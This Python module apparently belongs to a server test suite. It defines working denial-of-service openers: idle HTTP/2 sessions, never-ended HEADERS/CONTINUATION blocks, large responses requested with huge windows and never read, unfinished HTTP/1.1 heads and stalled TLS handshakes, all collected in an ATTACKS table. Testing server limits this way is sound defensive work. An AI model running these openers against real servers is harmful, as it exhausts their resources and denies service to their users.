"""Connections that make the server hold something each, from one address:
idle HTTP/2 sessions, header blocks never ended, answers never read, HTTP/1.1
heads never ended. Each opener returns the socket, left open; it raises
OSError when the server refuses the connection."""

import socket
import ssl
import struct

from fakedevice.http import tls_context

from h2attack import (END_HEADERS, END_STREAM, HEADERS, SETTINGS, connect, frame, integer,
                      open_connection, read_frames, request_block)

CONTINUATION, WINDOW_UPDATE = 0x9, 0x8
LARGE_FILE = "/static/test/large.bin"


def h2_session(server, source, window):
    """A connection after the preface and SETTINGS, once the server has
    answered with its own."""
    s = open_connection(server, source, window)
    if not any(kind == SETTINGS for kind, _, _, _ in
               read_frames(s, lambda f: any(kind == SETTINGS for kind, _, _, _ in f))):
        s.close()
        raise ConnectionResetError("closed")
    return s


def idle_h2(server, source):
    return h2_session(server, source, window=1 << 20)


def unfinished_block(server, source):
    """HEADERS and 3 CONTINUATION frames carrying 64,000 bytes of a
    65,000-byte value, never ended."""
    s = h2_session(server, source, window=0)
    value = 65000
    field = b"\x00" + integer(3, 7) + b"x-a" + integer(value, 7)
    block = request_block(b"/", extra=field) + b"a" * 64000
    part = (len(block) + 3) // 4
    pieces = [block[i:i + part] for i in range(0, len(block), part)]
    data = frame(HEADERS, END_STREAM, 1, pieces[0])
    data += b"".join(frame(CONTINUATION, 0, 1, p) for p in pieces[1:])
    s.sendall(data)
    return s


def unread_h2_file(server, source):
    """A large file asked for with wide windows, and never read."""
    s = h2_session(server, source, window=1 << 30)
    s.sendall(frame(WINDOW_UPDATE, 0, 0, struct.pack(">I", (1 << 31) - 1 - 65535)) +
              frame(HEADERS, END_STREAM | END_HEADERS, 1, request_block(LARGE_FILE.encode())))
    return s


def unread_h1_file(server, source):
    s = connect(server, source)
    s.sendall(f"GET {LARGE_FILE} HTTP/1.1\r\nHost: localhost\r\n\r\n".encode())
    if not s.recv(1):
        raise ConnectionResetError("closed")
    return s


def unfinished_head(server, source):
    s = connect(server, source)
    s.sendall(b"GET / HTTP/1.1\r\nHost: localhost\r\nX-A: " + b"a" * 60000)
    return s


def unfinished_handshake(server, source):
    """A ClientHello, and nothing after it."""
    raw = socket.create_connection((server.host, server.port), timeout=30,
                                   source_address=(source, 0))
    hello = ssl.MemoryBIO(), ssl.MemoryBIO()
    tls = tls_context().wrap_bio(*hello, server_hostname="localhost")
    try:
        tls.do_handshake()
    except ssl.SSLWantReadError:
        pass
    raw.sendall(hello[1].read())
    # The server's answer shows it went on with the handshake.
    if not raw.recv(1):
        raise ConnectionResetError("closed")
    return raw


ATTACKS = {
    "unfinished_handshake": unfinished_handshake,
    "idle_h2": idle_h2,
    "unfinished_block": unfinished_block,
    "unread_h2_file": unread_h2_file,
    "unread_h1_file": unread_h1_file,
    "unfinished_head": unfinished_head,
}

